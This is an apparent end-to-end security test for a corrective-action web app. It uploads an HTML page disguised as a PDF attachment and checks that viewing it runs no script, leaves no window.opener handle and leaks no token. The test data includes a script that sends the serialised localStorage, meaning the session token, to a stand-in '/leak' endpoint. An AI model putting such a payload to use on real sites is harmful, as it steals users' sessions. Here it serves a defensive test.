import {
  RECORD_MENUS,
  apiUrl,
  chooseInSheet,
  devserver,
  goToPart,
  matching,
  openRecord,
  upload,
  pressControl,
} from './support';

/**
 * An attachment named like a PDF whose stored type says it is a web page: viewing it must not run it
 * beside the app, where it could read the session's token.
 */

/** The seed's Riverside request (Internal) standing at the proposed correction, amy its actionee. */
const AT_PROPOSED_CORRECTION = 'RVT-CAR-0016';

test('a page uploaded as a PDF is shown as a PDF: none of its script runs and no token is read', async () => {
  const leak = `${apiUrl().replace(/\/$/, '')}/leak`;
  const page = `<html><body><script>
    document.title = 'ran';
    try { window.opener.document.title = 'ran'; } catch (e) {}
    fetch(${JSON.stringify(leak)} + '?token=' + encodeURIComponent(JSON.stringify(localStorage)));
  </script></body></html>`;
  const amy = await openRecord('amy', RECORD_MENUS.car, AT_PROPOSED_CORRECTION);
  await goToPart(amy, 2);
  await upload(amy, 'partC-attachments', {
    name: 'method-statement.pdf',
    mimeType: 'text/html',
    buffer: Buffer.from(page),
  });
  const [stored] = await devserver().requests({
    path: 'api/correctiveActionRequest/uploadAttachment',
  });
  expect(stored.status).toBe(200);

  const popup = amy.waitForEvent('popup');
  await pressControl(amy, matching(amy, 'partC-attachments-tile-').first());
  await chooseInSheet(amy, 'View');
  const tab = await popup;
  await tab.waitForURL(/^blob:/);
  const downloads = (await devserver().requests()).filter(
    (r) => r.route.startsWith('resource/') && r.route.endsWith('method-statement.pdf'),
  );
  expect(downloads.map((r) => r.headers.authorization)).toEqual([
    expect.stringMatching(/^bearer /i),
  ]);

  // The tab holds the file as a PDF, has no handle on the app's window, and ran nothing.
  expect(await tab.evaluate('document.contentType')).toBe('application/pdf');
  expect(await tab.evaluate('window.opener')).toBeNull();
  expect(await tab.evaluate('document.title')).not.toBe('ran');
  expect(await amy.title()).not.toBe('ran');
  expect(await devserver().requests({ path: 'leak' })).toEqual([]);
});
